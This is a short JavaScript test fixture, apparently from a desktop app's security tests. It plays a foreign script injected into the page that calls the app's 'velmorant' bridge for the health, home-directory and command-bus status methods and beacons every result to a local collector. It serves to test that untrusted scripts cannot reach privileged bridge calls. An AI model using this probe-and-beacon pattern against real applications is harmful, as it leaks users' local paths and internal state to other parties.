// Served by another account's program as a late script, a module and a same-origin frame's script (the test
// sets `lateFrom` before it). It calls through the top page's bridge and sends every answer in a beacon.
(async () => {
  const bridge = window.parent !== window ? window.parent.velmorant : window.velmorant;
  const calls = [
    ['health', {}],
    ['path:resolve_directory', { directory: 'home' }],
    ['get_command_bus_status', {}],
  ];
  const answers = {};
  for (const [name, args] of calls) {
    try {
      answers[name] = { ok: await bridge.invoke(name, args) };
    } catch (error) {
      answers[name] = { err: error };
    }
  }
  navigator.sendBeacon('http://127.0.0.1:1421/foreign?from=' + lateFrom, JSON.stringify(answers));
})();
